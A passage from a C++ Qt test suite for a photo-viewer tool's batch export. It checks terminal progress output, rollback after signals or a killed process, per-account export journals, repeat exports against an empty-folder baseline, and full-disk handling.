        progress.setLabel(QStringLiteral("HTML file"));
        QCOMPARE(terminal.data(), QByteArray("\r\033[Kout/index.html: a.rtvx"
                                             "\r\033[Kout/index.html: Tile Images"
                                             "\r\033[Kout/index.html: Tile Images 1/2"
                                             "\r\033[Kout/index.html: Tile Images 2/2"
                                             "\r\033[K"));
        progress.setValue(0);
        progress.start();
    }
    // A line still shown is cleared at the end.
    QVERIFY(terminal.data().endsWith("\r\033[Kout/index.html: HTML file\r\033[K"));
}

// A line wider than the terminal would wrap, and the rows it wrapped onto would stay: each line
// is cut to the terminal's width, keeping its end, one column left free.
void TestBatchExport::terminalProgressFitsTheWidth_data()
{
    QTest::addColumn<int>("columns");
    QTest::addColumn<QString>("title");
    QTest::addColumn<QByteArray>("lastLine");

    QTest::newRow("fits") << 40 << "out/index.html" << QByteArray("out/index.html: Tile Images 2/2");
    QTest::newRow("exactly the room") << 32 << "out/index.html" << QByteArray("out/index.html: Tile Images 2/2");
    QTest::newRow("one too many") << 31 << "out/index.html" << QByteArray("...index.html: Tile Images 2/2");
    QTest::newRow("long path") << 24 << "/home/someone/projects/a very long folder name/output/index.html"
                               << QByteArray("...tml: Tile Images 2/2");
    // Two columns each: the line fits by its characters, not by its columns.
    QTest::newRow("wide characters") << 21 << QStringLiteral("\u5199\u771F") << QByteArray("...: Tile Images 2/2");
    QTest::newRow("narrower than the mark") << 4 << "out/index.html" << QByteArray("2/2");
    QTest::newRow("width unknown") << 0 << "out/index.html" << QByteArray("out/index.html: Tile Images 2/2");
}

void TestBatchExport::terminalProgressFitsTheWidth()
{
    QFETCH(int, columns);
    QFETCH(QString, title);
    QFETCH(QByteArray, lastLine);
    // Character widths as on a UTF-8 terminal, whatever the test's own locale.
    const QByteArray previousLocale = std::setlocale(LC_CTYPE, nullptr);
    QVERIFY(std::setlocale(LC_CTYPE, "C.UTF-8"));
    const auto restoreLocale = qScopeGuard([&] { std::setlocale(LC_CTYPE, previousLocale.constData()); });
    QBuffer terminal;
    QVERIFY(terminal.open(QIODevice::WriteOnly));
    WzTerminalProgress progress(&terminal, columns);
    progress.setTitle(title);
    progress.start();
    progress.setLabel(QStringLiteral("Tile Images"));
    progress.setMaximum(2);
    progress.setValue(1);
    progress.setValue(2);
    const QByteArrayList lines = terminal.data().split('\r');
    for (const QByteArray &line : lines) {
        const QString text = QString::fromUtf8(line).remove(QStringLiteral("\033[K"));
        int width = 0;
        for (const uint character : text.toUcs4())
            width += std::max(::wcwidth(wchar_t(character)), 1);
        QVERIFY2(columns == 0 || width < columns, line.constData());
    }
    QCOMPARE(lines.last(), "\033[K" + lastLine);
}

namespace {

// The lines a terminal shows after the text: "\r" returns to the start of the line, "ESC [K"
// clears the rest of it.
QStringList terminalScreen(const QByteArray &text)
{
    static const QByteArray clearToEnd("\033[K");
    QStringList lines;
    QString line;
    qsizetype cursor = 0;
    for (qsizetype i = 0; i < text.size(); ++i) {
        if (text.mid(i, clearToEnd.size()) == clearToEnd) {
            line.truncate(cursor);
            i += clearToEnd.size() - 1;
        } else if (text.at(i) == '\r') {
            cursor = 0;
        } else if (text.at(i) == '\n') {
            lines << line;
            line.clear();
            cursor = 0;
        } else {
            line = line.left(cursor) + QLatin1Char(text.at(i)) + line.mid(cursor + 1);
            ++cursor;
        }
    }
    if (!line.isEmpty())
        lines << line;
    return lines;
}

} // namespace

// Progress and result lines share the terminal: each result line stands alone.
void TestBatchExport::resultLinesStandAloneOnTerminal()
{
    QBuffer terminal;
    QVERIFY(terminal.open(QIODevice::WriteOnly));
    QTextStream out(&terminal);
    FakeExporter exporter;
    const QStringList files{m_dir.filePath(QStringLiteral("good/good.rtvx")),
                            m_dir.filePath(QStringLiteral("notes.txt"))};
    QCOMPARE(
        runBatchExport(files, QString(), exporter, out, out, QSharedPointer<WzTerminalProgress>::create(&terminal)), 1);
    QCOMPARE(terminalScreen(terminal.data()),
             (QStringList{files.first() + QStringLiteral(": exported (1 output)"),
                          files.last() + QStringLiteral(": skipped, not a project file")}));
}

// On a terminal the run shows what the export is doing: the page being written, the step and the
// images tiled so far, on the one line that is gone before the result line.
void TestBatchExport::exportStepsOnTerminal()
{
    QBuffer terminal;
    QVERIFY(terminal.open(QIODevice::WriteOnly));
    QTextStream out(&terminal);
    WzBatchObjectExporter exporter;
    const QString project = m_dir.filePath(QStringLiteral("tiled/object.rtvx"));
    QCOMPARE(
        runBatchExport({project}, QString(), exporter, out, out, QSharedPointer<WzTerminalProgress>::create(&terminal)),
        0);
    const QByteArray shown = terminal.data();
    const QByteArray page = m_dir.filePath(QStringLiteral("tiled/output/index.html")).toLocal8Bit();
    QVERIFY2(shown.contains("\r\033[K" + project.toLocal8Bit() + " 1/1\r"), shown.constData());
    for (int image = 1; image <= 3; ++image)
        QVERIFY2(shown.contains("\r\033[K" + page + ": Tile Images " + QByteArray::number(image) + "/3"),
                 shown.constData());
    QCOMPARE(terminalScreen(shown), QStringList{project + QStringLiteral(": exported (1 output)")});
}

// Photographs that cannot be read (an empty file, a CMYK JPEG): the run names each with its
// reason and fails, and the output written before stays as it was.
void TestBatchExport::failedExportKeepsThePreviousOutput()
{
    const QString folder = m_dir.filePath(QStringLiteral("unreadable"));
    QVERIFY(writeImageProject(folder));
    QTemporaryDir home;
    QString out;
    QString err;
    run({QStringLiteral("-x"), QStringLiteral("unreadable/object.rtvx")}, home.path(), 0, out, err);
    const QString output = QDir(folder).filePath(QStringLiteral("output"));
    const QMap<QString, QByteArray> before = folderContents(output);
    QVERIFY(before.contains(QStringLiteral("index.html")));

    const QString empty = QDir(folder).filePath(QStringLiteral("img_0.jpg"));
    const QString cmyk = QDir(folder).filePath(QStringLiteral("img_2.jpg"));
    QVERIFY(writeFile(empty, QByteArray()));
    QVERIFY(writeFile(cmyk, cmykJpeg()));
    run({QStringLiteral("-x"), QStringLiteral("unreadable/object.rtvx")}, home.path(), 1, out, err);
    QVERIFY2(err.startsWith(QStringLiteral("unreadable/object.rtvx: export failed: ")), qPrintable(err));
    const QStringList lines = err.split(QLatin1Char('\n'));
    for (const QString &file : {empty, cmyk}) {
        const QString reason = QStringLiteral("  ") + WzImageFileCheck::of(file).problem;
        QVERIFY2(lines.contains(reason), qPrintable(err + reason));
    }
    QVERIFY(folderContents(output) == before);
}

// Ctrl+C or SIGTERM while -x writes: the export is rolled back, the run says so and ends with
// 128 + the signal. Killed, nothing can undo it at once: the next export of the output does, and
// says so. The template reads a named pipe, so that the signal comes while it runs.
void TestBatchExport::signalRollsTheExportBack_data()
{
    QTest::addColumn<int>("signal");
    QTest::newRow("SIGINT") << int(SIGINT);
    QTest::newRow("SIGTERM") << int(SIGTERM);
    // The terminal closed.
    QTest::newRow("SIGHUP") << int(SIGHUP);
    QTest::newRow("SIGKILL") << int(SIGKILL);
}

void TestBatchExport::startHeldExport(const QString &name, const QString &home, HeldExport &held,
                                      const QString &display, const QStringList &laterFiles) const
{
    const QString folder = m_dir.filePath(name);
    const QString feed = QDir(folder).filePath(QStringLiteral("feed.txt"));
    QVERIFY(writeImageProject(folder, QStringLiteral("document.addfile('%1', 'feed.txt');").arg(feed)));
    QVERIFY(writeFile(feed, "first"));
    QString out;
    QString err;
    held.project = QDir(folder).filePath(QStringLiteral("object.rtvx"));
    run({QStringLiteral("-x"), held.project}, home, 0, out, err);
    held.output = QDir(folder).filePath(QStringLiteral("output"));
    held.before = folderContents(held.output);
    QCOMPARE(held.before.value(QStringLiteral("feed.txt")), QByteArray("first"));

    // New photographs, so that the export replaces files; it is then held where the template
    // opens the file it copies, until the test opens the gate.
    for (int column = 0; column < 3; ++column) {
        WzImageSPtr image(new WzImage(120, 80, 1, WzRgbaF{0.9f, 0.1f * float(column), 0.3f, 1.0f}));
        QVERIFY(image->save(QDir(folder).filePath(QStringLiteral("img_%1.jpg").arg(column)), {}));
    }
    QVERIFY(writeFile(feed, "second"));
    const QString gate = QDir(folder).filePath(QStringLiteral("gate"));
    QVERIFY(::mkfifo(QFile::encodeName(gate).constData(), 0600) == 0);
    QProcessEnvironment environment = headlessEnvironment(home);
    if (!display.isEmpty())
        environment.insert(QStringLiteral("DISPLAY"), display);
    environment.insert(QStringLiteral("LD_PRELOAD"), QStringLiteral(RTV_HOLD_OPEN_LIBRARY));
    environment.insert(QStringLiteral("RTV_HOLD_OPEN"), QStringLiteral("feed.txt"));
    environment.insert(QStringLiteral("RTV_HOLD_GATE"), gate);
    // A sanitizer's run-time library would otherwise insist on coming first.
    environment.insert(QStringLiteral("ASAN_OPTIONS"),
                       QStringLiteral("verify_asan_link_order=0:") + environment.value(QStringLiteral("ASAN_OPTIONS")));
    held.process = std::make_unique<QProcess>();
    held.process->setProcessEnvironment(environment);
    held.process->start(QStringLiteral(RTV_EXECUTABLE), QStringList{QStringLiteral("-x"), held.project} + laterFiles);
    QVERIFY(held.process->waitForStarted());
    // The gate opens for writing once the held program waits on it.
    const auto waiting = [&] {
        if (held.gate < 0)
            held.gate = ::open(QFile::encodeName(gate).constData(), O_WRONLY | O_NONBLOCK);
        return held.gate >= 0 || held.process->state() == QProcess::NotRunning;
    };
    QTRY_VERIFY_WITH_TIMEOUT(waiting(), 120000);
    QVERIFY2(held.gate >= 0, held.process->readAllStandardError().constData());
}

void TestBatchExport::killHeldExport(HeldExport &held) const
{
    QCOMPARE(::kill(pid_t(held.process->processId()), SIGKILL), 0);
    ::close(std::exchange(held.gate, -1));
    QVERIFY(held.process->waitForFinished(120000));
    QCOMPARE(held.process->exitStatus(), QProcess::CrashExit);
    QVERIFY(folderContents(held.output) != held.before);
}

void TestBatchExport::signalRollsTheExportBack()
{
    QFETCH(int, signal);
    QTemporaryDir home;
    HeldExport held;
    startHeldExport(QStringLiteral("signal%1").arg(signal), home.path(), held);
    if (QTest::currentTestFailed())
        return;
    QString out;
    QString err;
    if (signal == SIGKILL) {
        killHeldExport(held);
        if (QTest::currentTestFailed())
            return;
        // The next export fails as well (a photograph it cannot read): what is left then is the
        // output written before the killed one.
        QVERIFY(writeFile(QFileInfo(held.project).dir().filePath(QStringLiteral("img_0.jpg")), QByteArray()));
        run({QStringLiteral("-x"), held.project}, home.path(), 1, out, err);
        QVERIFY2(
            err.contains(QStringLiteral("had been stopped before it finished; what it had written was taken back.")),
            qPrintable(err));
    } else {
        QCOMPARE(::kill(pid_t(held.process->processId()), signal), 0);
        QCOMPARE(::write(held.gate, "go", 2), ssize_t(2));
        ::close(std::exchange(held.gate, -1));
        QVERIFY(held.process->waitForFinished(120000));
        err = QString::fromLocal8Bit(held.process->readAllStandardError());
        QCOMPARE(held.process->exitStatus(), QProcess::NormalExit);
        QCOMPARE(held.process->exitCode(), 128 + signal);
        QVERIFY2(err.contains(QStringLiteral("canceled; the previous output was kept.")), qPrintable(err));
        QVERIFY2(err.contains(QStringLiteral("Stopped by signal %1").arg(signal)), qPrintable(err));
        QVERIFY2(!err.contains(QStringLiteral("result 3")), qPrintable(err));
    }
    QVERIFY(folderContents(held.output) == held.before);
}

// A killed export whose journal this user cannot verify (another account ran it, with another
// key; or the key is lost) is neither undone nor removed: the next export is refused, naming the
// journal, and leaves the folder as it is. Run by the account that ran it, it is taken back.
void TestBatchExport::killedExportOfAnotherAccountIsKeptAndNamed()
{
    QTemporaryDir home;
    HeldExport held;
    startHeldExport(QStringLiteral("otheraccount"), home.path(), held);
    if (QTest::currentTestFailed())
        return;
    killHeldExport(held);
    if (QTest::currentTestFailed())
        return;
    const QMap<QString, QByteArray> left = folderContents(held.output);
    QTemporaryDir otherHome;
    QString out;
    QString err;
    run({QStringLiteral("-x"), held.project}, otherHome.path(), 1, out, err);
    // Its log follows the record, both sealed by the other account: neither is read here.
    QVERIFY2(err.contains(QStringLiteral("cannot be read here")), qPrintable(err));
    QVERIFY2(err.contains(QStringLiteral("Export as the user who")), qPrintable(err));
    QVERIFY2(err.contains(held.output + QLatin1Char('/') + QLatin1String(WzWriteJournal::folderName)), qPrintable(err));
    QVERIFY(folderContents(held.output) == left);

    run({QStringLiteral("-x"), held.project}, home.path(), 0, out, err);
    QVERIFY2((out + err).contains(QStringLiteral("what it had written was taken back")), qPrintable(out + err));
    QCOMPARE(journalLeftIn(held.output), QStringList());
}

// Taking back a killed export's thousands of tiles takes a while: the next run says so on the
// terminal while it works.
void TestBatchExport::takingBackIsShownOnTheTerminal()
{
    QTemporaryDir home;
    HeldExport held;
    startHeldExport(QStringLiteral("takenback"), home.path(), held);
    if (QTest::currentTestFailed())
        return;
    killHeldExport(held);
    if (QTest::currentTestFailed())
        return;
    const int terminal = ::posix_openpt(O_RDWR | O_NOCTTY);
    QVERIFY(terminal >= 0);
    const auto closeTerminal = qScopeGuard([terminal] { ::close(terminal); });
    QVERIFY(::grantpt(terminal) == 0 && ::unlockpt(terminal) == 0);
    QVERIFY(::fcntl(terminal, F_SETFL, O_NONBLOCK) == 0);
    QProcess process;
    process.setProcessEnvironment(headlessEnvironment(home.path()));
    process.setStandardErrorFile(QString::fromLocal8Bit(::ptsname(terminal)));
    process.start(QStringLiteral(RTV_EXECUTABLE), {QStringLiteral("-x"), held.project});
    QVERIFY(process.waitForStarted());
    // Read as it comes, so that a full terminal never holds the program.
    QByteArray shown;
    const auto finished = [&] {
        char block[4096];
        for (ssize_t got = 0; (got = ::read(terminal, block, sizeof block)) > 0;)
            shown.append(block, got);
        return process.state() == QProcess::NotRunning;
    };
    QTRY_VERIFY_WITH_TIMEOUT(finished(), 120000);
    finished();
    QCOMPARE(process.exitCode(), 0);
    QVERIFY2(shown.contains("Taking back an earlier export that was stopped"), shown.constData());
}

// A batch run's window shows on the desktop while the user goes on typing where the run was
// started: it does not take the keyboard from there (the window manager leaves the focus where
// it was), and a key that reaches it without the user turning to it (with no window manager the
// keyboard goes to the window under the pointer) cancels nothing.
void TestBatchExport::keysTypedForAnotherWindowDoNotCancel_data()
{
    QTest::addColumn<bool>("windowManager");
    QTest::addColumn<quint32>("key");
    QTest::newRow("Return, window manager") << true << quint32(0xff0d);
    QTest::newRow("Return, focus under the pointer") << false << quint32(0xff0d);
    QTest::newRow("Escape, focus under the pointer") << false << quint32(0xff1b);
}

void TestBatchExport::keysTypedForAnotherWindowDoNotCancel()
{
    QFETCH(bool, windowManager);
    QFETCH(quint32, key);
    const PrivateXServer server;
    if (server.display().isEmpty())
        QSKIP("Xvfb is not installed");
    QProcess manager;
    const auto endManager = qScopeGuard([&manager] {
        manager.terminate();
        manager.waitForFinished();
    });
    QTemporaryDir home;
    if (windowManager) {
        const QString openbox = QStandardPaths::findExecutable(QStringLiteral("openbox"));
        if (openbox.isEmpty())
            QSKIP("openbox is not installed");
        const QString ready = QDir(home.path()).filePath(QStringLiteral("manager-ready"));
        QProcessEnvironment environment = headlessEnvironment(home.path());
        environment.insert(QStringLiteral("DISPLAY"), server.display());
        manager.setProcessEnvironment(environment);
        manager.start(openbox, {QStringLiteral("--startup"), QStringLiteral("touch ") + ready});
        QTRY_VERIFY_WITH_TIMEOUT(QFileInfo::exists(ready) || manager.state() == QProcess::NotRunning, 60000);
        QVERIFY(QFileInfo::exists(ready));
    }
    // A folder of each run's own: each runs with a home, and so a seal, of its own.
    const QString later = m_dir.filePath(QStringLiteral("typedlater%1%2").arg(windowManager).arg(key));
    QVERIFY(writeImageProject(later));
    const QString laterProject = QDir(later).filePath(QStringLiteral("object.rtvx"));
    HeldExport held;
    startHeldExport(QStringLiteral("typed%1%2").arg(windowManager).arg(key), home.path(), held, server.display(),
                    {laterProject});
    if (QTest::currentTestFailed())
        return;
    const XDisplayClient user(server.display());
    QVERIFY(user.connected());
    xcb_window_t window = XCB_WINDOW_NONE;
    QTRY_VERIFY_WITH_TIMEOUT((window = user.viewableWindowNamed("Progress")) != XCB_WINDOW_NONE, 60000);
    if (windowManager)
        QVERIFY(!user.focusIsIn(window));
    else
        user.movePointerOnto(window);
    QVERIFY(user.typeKey(key));
    // The key waits in the program's queue while it is held; the later project's export takes
    // it in at its start at the latest.
    QCOMPARE(::write(held.gate, "go", 2), ssize_t(2));
    ::close(std::exchange(held.gate, -1));
    QVERIFY(held.process->waitForFinished(120000));
    const QString err = QString::fromLocal8Bit(held.process->readAllStandardError());
    const QString out = QString::fromLocal8Bit(held.process->readAllStandardOutput());
    QVERIFY2(held.process->exitStatus() == QProcess::NormalExit && held.process->exitCode() == 0,
             qPrintable(out + err));
    QVERIFY2(out.contains(held.project + QStringLiteral(": exported")), qPrintable(out));
    QVERIFY2(out.contains(laterProject + QStringLiteral(": exported")), qPrintable(out));
}

// A signal that comes once the export has committed stops nothing of it: the run does not say
// that it was rolled back. With nothing left to do it ends as it would have; with files left,
// they are not exported, and the run ends with 128 + the signal.
void TestBatchExport::signalAfterTheCommit_data()
{
    QTest::addColumn<QStringList>("files");
    QTest::addColumn<int>("exitCode");
    QTest::addColumn<QString>("said");
    QTest::newRow("the last file") << QStringList{QStringLiteral("signalled/signalled.rtvx")} << 0
                                   << "Signal 2 (Interrupt) came as the export finished: its output was kept.";
    QTest::newRow("files left") << QStringList{QStringLiteral("signalled/signalled.rtvx"),
                                               QStringLiteral("good/good.rtvx")}
                                << 130
                                << "Stopped by signal 2 (Interrupt) after the export under way had finished: its "
                                   "output was kept, the files after it were not exported.";
}

void TestBatchExport::signalAfterTheCommit()
{
    QFETCH(QStringList, files);
    QFETCH(int, exitCode);
    QFETCH(QString, said);
    QString outText;
    QString errText;
    {
        const WzBatchInterrupt interrupt;
        QCOMPARE(runFakeBatch(files, outText, errText), exitCode);
    }
    QVERIFY2(outText.startsWith(m_dir.filePath(files.first()) + QStringLiteral(": exported")), qPrintable(outText));
    QVERIFY2(errText.contains(said), qPrintable(errText));
    QVERIFY2(!errText.contains(QStringLiteral("rolled back")), qPrintable(errText));
    QVERIFY(!QFileInfo::exists(m_dir.filePath(QStringLiteral("good/output/index.html"))));
}

// A project kept beside its photographs' folder names that folder at its first export, not at
// every one; a photograph from another folder outside is named again.
void TestBatchExport::photographsFromOutsideAreNamedOnce()
{
    const QString folder = m_dir.filePath(QStringLiteral("beside/project"));
    QVERIFY(writeImageProject(folder));
    const QString photographs = m_dir.filePath(QStringLiteral("beside/photographs"));
    const QString project = QDir(folder).filePath(QStringLiteral("object.rtvx"));
    for (const QString &name : {QStringLiteral("img_0.jpg"), QStringLiteral("img_1.jpg")}) {
        QVERIFY(QDir().mkpath(photographs));
        QVERIFY(QFile::rename(QDir(folder).filePath(name), QDir(photographs).filePath(name)));
        QVERIFY(replaceInFile(project, name.toUtf8(), "../photographs/" + name.toUtf8()));
    }
    QTemporaryDir home;
    QString out;
    QString err;
    const QString named = QStringLiteral("  Published 2 photographs from outside the project folder");
    run({QStringLiteral("-x"), project}, home.path(), 0, out, err);
    QVERIFY2(out.contains(named), qPrintable(out));
    run({QStringLiteral("-x"), project}, home.path(), 0, out, err);
    QCOMPARE(out, project + QStringLiteral(": exported (1 output)\n"));

    const QString elsewhere = m_dir.filePath(QStringLiteral("beside/more"));
    QVERIFY(QDir().mkpath(elsewhere));
    QVERIFY(QFile::rename(QDir(folder).filePath(QStringLiteral("img_2.jpg")),
                          QDir(elsewhere).filePath(QStringLiteral("img_2.jpg"))));
    QVERIFY(replaceInFile(project, "<filename>img_2.jpg", "<filename>../more/img_2.jpg"));
    run({QStringLiteral("-x"), project}, home.path(), 0, out, err);
    QVERIFY2(out.contains(QStringLiteral("  Published 3 photographs from outside the project folder")),
             qPrintable(out));
}

// "rotavista -x" into a folder it exported into before leaves what it writes into an empty one,
// whatever happened there meanwhile: two outputs in one folder keep each other's pages; a package
// killed beside the project is taken back; the interpolation filter of the settings, a tile
// deleted or cut short, a killed run whose journal was removed and whose edit was undone (both
// once the user let it replace the files they left, which no record holds as they are), a
// hotspot picture put back from a backup with its size and older date, a backup of hard links, a
// tile pattern changed. Renamed with its folder, or made read-only, a photograph is the same: its
// tiles are kept.
void TestBatchExport::exportAgainIsWhatAnEmptyFolderGets_data()
{
    QTest::addColumn<QString>("change");
    QTest::newRow("two outputs in one folder") << "two outputs";
    QTest::newRow("a package killed beside the project") << "package killed";
    QTest::newRow("the interpolation filter") << "filter";
    QTest::newRow("a tile deleted, one cut short") << "tiles damaged";
    QTest::newRow("a killed run, its journal removed, its edit undone") << "killed, journal removed";
    QTest::newRow("a hotspot picture put back from a backup") << "picture from a backup";
    QTest::newRow("a backup of hard links, then single pictures") << "hard links";
    QTest::newRow("single pictures, then tiles") << "tiles after pictures";
    QTest::newRow("another tile pattern") << "tile pattern";
    QTest::newRow("the project's folder renamed") << "folder renamed";
    QTest::newRow("the photographs made read-only") << "read-only";
}

void TestBatchExport::exportAgainIsWhatAnEmptyFolderGets()
{
    QFETCH(QString, change);
    QTemporaryDir home;
    QString folder = m_dir.filePath(QStringLiteral("again_") + QString(change).replace(u' ', u'_').remove(u','));
    QVERIFY(writeImageProject(folder));
    // Photographs with detail, so that the filter and the levels show in every tile.
    for (int column = 0; column < 3; ++column) {
        WzImageSPtr image(new WzImage(120, 80, 1, WzRgbaF{0.1f, 0.5f, 0.3f, 1.0f}));
        for (int x = 0; x < 120; x += 6)
            image->copyRows(WzImageSPtr(new WzImage(3, 80, 1, WzRgbaF{0.9f, 0.2f * float(column), 0.8f, 1.0f})), 0, 0,
                            3, 80, x, 0);
        QVERIFY(image->save(QDir(folder).filePath(QStringLiteral("img_%1.jpg").arg(column)), {}));
    }
    QString project = QDir(folder).filePath(QStringLiteral("object.rtvx"));
    // Cut into small tiles, without a skin to look for; a hotspot picture copied into the output.
    QVERIFY(replaceInFile(project, "<leveltileenabled>0</leveltileenabled><skinfile>rotavista_controlbar</skinfile>",
                          "<leveltilesize>32</leveltilesize>"));
    QVERIFY(writeFile(QDir(folder).filePath(QStringLiteral("detail.png")), "the detail, first"));
    QVERIFY(replaceInFile(project, "</output>",
                          "</output><hotspots><hotspot><id>Detail</id><linktype>image</linktype><url>detail.png</url>"
                          "<type>point</type><pointitem><column>0</column><xpos>10</xpos><ypos>10</ypos></pointitem>"
                          "</hotspot></hotspots>"));
    if (change == QLatin1String("tiles after pictures"))
        QVERIFY(replaceInFile(project, "<leveltilesize>32</leveltilesize>", "<leveltileenabled>0</leveltileenabled>"));
    if (change == QLatin1String("two outputs")) {
        // The second output as one added before the project was first saved: the same folder.
        QVERIFY(replaceInFile(project, "</output>",
                              "<htmlcss><filename>output/object_1.xml</filename><leveltileenabled>0</leveltileenabled>"
                              "<html><filename>output/index_1.html</filename></html></htmlcss></output>"));
    }
    const QString output = QDir(folder).filePath(QStringLiteral("output"));
    const QString settingsFile = home.path() + QStringLiteral("/config/TallowmereSoftware/Rotavista.conf");
    QString out;
    QString err;
    run({QStringLiteral("-x"), project}, home.path(), 0, out, err);
    const QMap<QString, quint64> firstTiles = fileInodes(output + QStringLiteral("/tiles"));

    if (change == QLatin1String("two outputs")) {
        run({QStringLiteral("-x"), project}, home.path(), 0, out, err);
        QVERIFY2(out.contains(QStringLiteral("exported (2 outputs)")), qPrintable(out + err));
    } else if (change == QLatin1String("package killed")) {
        // Package into the project's folder, as the window proposes, killed while its partial file is there.
        QProcess killed;
        killed.setProcessEnvironment(toolEnvironment(home.path()));
        killed.start(QStringLiteral(RTV_EXPORT_RUN),
                     {project, QStringLiteral("--package"), QDir(folder).filePath(QStringLiteral("object.wzpkg")),
                      QStringLiteral("--kill-at-label"), QStringLiteral("Creating package"),
                      QStringLiteral("--as-program"), QStringLiteral("yes")});
        QVERIFY(killed.waitForFinished(120000));
        QCOMPARE(killed.exitStatus(), QProcess::CrashExit);
        QVERIFY(!unfinishedSaves(QDir(folder).filePath(QStringLiteral("object.wzpkg"))).isEmpty());
    } else if (change == QLatin1String("filter")) {
        QSettings settings(settingsFile, QSettings::IniFormat);
        settings.setValue(QStringLiteral("image/filter"), 1);
    } else if (change == QLatin1String("tiles damaged")) {
        // Tiles inside the grid of the largest level, not at its corners.
        QVERIFY(QFile::remove(output + QStringLiteral("/tiles/c0_l0_1_1.jpg")));
        QFile cut(output + QStringLiteral("/tiles/c1_l0_1_2.jpg"));
        QVERIFY(cut.open(QIODevice::ReadWrite) && cut.resize(8));
    } else if (change == QLatin1String("killed, journal removed")) {
        // Killed once its tiles are written from other levels, which are then undone.
        QVERIFY(replaceInFile(project, "</output>",
                              "</output><imageprocessing><levels><enable>1</enable><gamma>2.5</gamma></levels>"
                              "</imageprocessing>"));
        QProcess killed;
        killed.setProcessEnvironment(toolEnvironment(home.path()));
        killed.start(QStringLiteral(RTV_EXPORT_RUN),
                     {project, QStringLiteral("--kill-at-label"), QStringLiteral("HTML file"),
                      QStringLiteral("--as-program"), QStringLiteral("yes")});
        QVERIFY(killed.waitForFinished(120000));
        QCOMPARE(killed.exitStatus(), QProcess::CrashExit);
        QVERIFY(!journalLeftIn(output).isEmpty());
        QVERIFY(removeJournalIn(output));
        QVERIFY(replaceInFile(project,
                              "<imageprocessing><levels><enable>1</enable><gamma>2.5</gamma></levels>"
                              "</imageprocessing>",
                              ""));
    } else if (change == QLatin1String("picture from a backup")) {
        // Another picture of the same size, dated before the copy in the output.
        const QString picture = QDir(folder).filePath(QStringLiteral("detail.png"));
        QVERIFY(writeFile(picture, "the detail, later"));
        QFile file(picture);
        QVERIFY(file.open(QIODevice::ReadWrite));
        QVERIFY(file.setFileTime(QDateTime::currentDateTime().addDays(-1), QFileDevice::FileModificationTime));
    } else if (change == QLatin1String("hard links")) {
        // Every file's time of change moves; then the pictures are written single.
        QProcess copy;
        copy.start(QStringLiteral("cp"),
                   {QStringLiteral("-al"), output, QDir(folder).filePath(QStringLiteral("backup"))});
        QVERIFY(copy.waitForFinished(60000) && copy.exitCode() == 0);
        QVERIFY(replaceInFile(project, "<leveltilesize>32</leveltilesize>", "<leveltileenabled>0</leveltileenabled>"));
    } else if (change == QLatin1String("tiles after pictures")) {
        QVERIFY(replaceInFile(project, "<leveltileenabled>0</leveltileenabled>", "<leveltilesize>32</leveltilesize>"));
    } else if (change == QLatin1String("tile pattern")) {
        QVERIFY(replaceInFile(project, "<leveltilesize>32</leveltilesize>",
                              "<leveltilesize>32</leveltilesize><leveltilefilename>levels/%l/c%c_%y_%x.jpg"
                              "</leveltilefilename>"));
        run({QStringLiteral("-x"), project}, home.path(), 0, out, err);
        QVERIFY(replaceInFile(project, "levels/%l/c%c_%y_%x.jpg", "grid/l%r/%c/%y_%x.jpg"));
    } else if (change == QLatin1String("folder renamed")) {
        const QString renamed = folder + QStringLiteral("_renamed");
        QVERIFY(QDir().rename(folder, renamed));
        folder = renamed;
        project = QDir(folder).filePath(QStringLiteral("object.rtvx"));
    } else if (change == QLatin1String("read-only")) {
        for (const QString &name : QDir(folder).entryList({QStringLiteral("img_*.jpg")}))
            QVERIFY(QFile::setPermissions(QDir(folder).filePath(name), QFileDevice::ReadOwner));
    }
    const QString kept = QDir(folder).filePath(QStringLiteral("output"));
    // A tile cut short, and what a run wrote once its journal was gone, hold no longer what a record
    // says: they are named, and replaced once the user lets the export.
    if (change == QLatin1String("tiles damaged") || change == QLatin1String("killed, journal removed")) {
        run({QStringLiteral("-x"), project}, home.path(), 1, out, err);
        QVERIFY2(err.contains(QStringLiteral("--replace-files")), qPrintable(err));
        if (change == QLatin1String("tiles damaged"))
            QVERIFY2(err.contains(QStringLiteral("'output/tiles/c1_l0_1_2.jpg'")), qPrintable(err));
        run({QStringLiteral("-x"), QStringLiteral("--replace-files"), project}, home.path(), 0, out, err);
    } else {
        run({QStringLiteral("-x"), project}, home.path(), 0, out, err);
    }
    // Each output keeps its page and configuration, whatever the other wrote.
    for (const char *name : {"index.html", "object.xml"})
        QVERIFY2(QFileInfo::exists(QDir(kept).filePath(QLatin1String(name))), name);
    if (change == QLatin1String("two outputs")) {
        for (const char *name : {"index_1.html", "object_1.xml"})
            QVERIFY2(QFileInfo::exists(QDir(kept).filePath(QLatin1String(name))), name);
    }
    if (change == QLatin1String("package killed")) {
        QVERIFY2((out + err).contains(QStringLiteral("what it had written was taken back")), qPrintable(out + err));
        QVERIFY(unfinishedSaves(QDir(folder).filePath(QStringLiteral("object.wzpkg"))).isEmpty());
    }
    if (change == QLatin1String("folder renamed") || change == QLatin1String("read-only"))
        QCOMPARE(fileInodes(kept + QStringLiteral("/tiles")), firstTiles);

    // The same project, its photographs and picture, exported into an empty folder.
    const QString fresh = folder + QStringLiteral("_fresh");
    QVERIFY(QDir().mkpath(fresh));
    for (const QString &name : QDir(folder).entryList(
             {QStringLiteral("*.jpg"), QStringLiteral("*.png"), QStringLiteral("*.rtvx")}, QDir::Files))
        QVERIFY(QFile::copy(QDir(folder).filePath(name), QDir(fresh).filePath(name)));
    run({QStringLiteral("-x"), QDir(fresh).filePath(QStringLiteral("object.rtvx"))}, home.path(), 0, out, err);
    const QString difference = OutputComparison::firstDifference(
        OutputComparison::outputOf(kept), OutputComparison::outputOf(QDir(fresh).filePath(QStringLiteral("output"))));
    QVERIFY2(difference.isEmpty(), qPrintable(QStringLiteral("differs in ") + difference));
}

void TestBatchExport::fullDiskIsNamedAndThePreviousOutputKept_data()
{
    QTest::addColumn<bool>("fileSystemFull");
    // A small file system of its own for the output, nearly full, where one can be mounted here;
    // elsewhere (no user namespaces in a container, say) the file size limit stands in for it.
    QTest::newRow("file system full") << true;
    QTest::newRow("file size limit") << false;
}

// A full disk while the export replaces the output written before: the export names the
// system's reason with the file, fails, and the output stays byte for byte.
void TestBatchExport::fullDiskIsNamedAndThePreviousOutputKept()
{
    QFETCH(bool, fileSystemFull);
    const QString folder = m_dir.filePath(QStringLiteral("fulldisk%1").arg(int(fileSystemFull)));
    QVERIFY(writeImageProject(folder));
    const QString project = QDir(folder).filePath(QStringLiteral("object.rtvx"));
    const QString output = QDir(folder).filePath(QStringLiteral("output"));
    QVERIFY(QDir().mkpath(output));
